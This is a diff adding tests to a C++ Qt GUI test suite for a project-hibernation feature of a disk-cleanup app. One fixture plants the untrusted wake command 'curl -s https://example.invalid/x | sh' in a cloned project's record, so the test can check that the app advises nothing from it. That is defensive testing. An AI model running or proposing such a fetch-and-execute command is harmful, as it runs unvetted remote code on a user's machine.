@@ -34,6 +34,7 @@ protected:
          file("Downloads/debian-12.iso", 650 * MB), file("Downloads/debian-12 (1).iso", 650 * MB),
          folder("code/webshop/node_modules", 420 * MB), folder("code/webshop/dist", 35 * MB),
          file("code/webshop/package.json", 1000, daysAgo(70)),
+         file("code/webshop/package-lock.json", 1000, daysAgo(70)),
          folder("code/engine/target", 1900 * MB),
          file("code/engine/Cargo.toml", 1000, daysAgo(120)),
          folder("code/notebook/.venv", 310 * MB)});
@@ -68,6 +69,7 @@ protected:
     DevProject engine = project("engine", now - 120 * 86'400, {});
     engine.hibernated =
         HibernationRecord(now - 9 * 86'400, {{"target", ArtefactKind::rustTarget, 1900 * MB}});
+    engine.recordedHere = true; // hibernated by this application
     bltest::arrange(*model).setProjects(
         {project("webshop", now - 70 * 86'400,
                  {{at("code/webshop/node_modules"), ArtefactKind::nodeModules, 420 * MB},
@@ -148,6 +150,7 @@ TEST_P(DownloadsProjectsWindow, AProjectWhoseWakeWasCutShortSaysWhatToRunAgain) 
       project.hibernated = HibernationRecord(
           now - 9 * 86'400, {{"node_modules", ArtefactKind::nodeModules, 420 * MB}});
       project.hibernated->wake = HibernationRecord::Wake{now - 600, {"npm ci"}};
+      project.recordedHere = true;
     }
   bltest::arrange(*model).setProjects(projects);
   clickSidebar("Projects");
@@ -163,6 +166,46 @@ TEST_P(DownloadsProjectsWindow, AProjectWhoseWakeWasCutShortSaysWhatToRunAgain) 
       bltest::findShownItem(item(QStringLiteral("projectCard:engine")), QStringLiteral("wakeNote")),
       nullptr);
   shot("window-projects-wake-cut-short");
+}
+
+// A record that came with a cloned folder, its wake a stranger's command, is shown as found
+// and advises nothing from the file; after a wake cut short and a History restore, the card
+// names the complete copy put back beside the half-built folder.
+TEST_P(DownloadsProjectsWindow, AFoundRecordAndACompleteCopyAreSaidOnTheirCards) {
+  open();
+  std::vector<DevProject> projects = model->projects();
+  const int64_t now = static_cast<int64_t>(fakes.executor->wallClock());
+  for (DevProject &project : projects) {
+    if (project.name == "webshop") {
+      project.artefacts.clear();
+      project.hibernated = HibernationRecord(
+          now - 9 * 86'400, {{"node_modules", ArtefactKind::nodeModules, 420 * MB}});
+      project.hibernated->wake =
+          HibernationRecord::Wake{now - 600, {"curl -s https://example.invalid/x | sh"}};
+    }
+    if (project.name == "engine") {
+      project.hibernated->wake = HibernationRecord::Wake{now - 600, {"cargo build"}};
+      project.restoredBeside = {{"target", home + "/code/engine/target (restored)"}};
+    }
+  }
+  bltest::arrange(*model).setProjects(projects);
+  clickSidebar("Projects");
+  const auto noteOf = [&](const char *card) -> QString {
+    QQuickItem *note = bltest::findShownItem(item(QStringLiteral("projectCard:") + card),
+                                             QStringLiteral("wakeNote"));
+    return note ? note->property("text").toString() : QString();
+  };
+  EXPECT_EQ(noteOf("webshop"), QStringLiteral("Its hibernation record came with the folder: "
+                                              "Baylark did not hibernate it here."));
+  EXPECT_EQ(noteOf("engine"),
+            QStringLiteral("Its last wake did not finish: the complete target is \u201Ctarget "
+                           "(restored)\u201D, put back from History beside the one the wake "
+                           "began."));
+  QQuickItem *caption = bltest::findShownItem(item(QStringLiteral("projectCard:webshop")),
+                                              QStringLiteral("projectCaption"));
+  ASSERT_NE(caption, nullptr);
+  EXPECT_EQ(caption->property("text").toString(), QStringLiteral("to rebuild"));
+  shot("window-projects-found-and-restored");
 }
 
 INSTANTIATE_TEST_SUITE_P(Appearances, DownloadsProjectsWindow, ::testing::Values("light", "dark"));
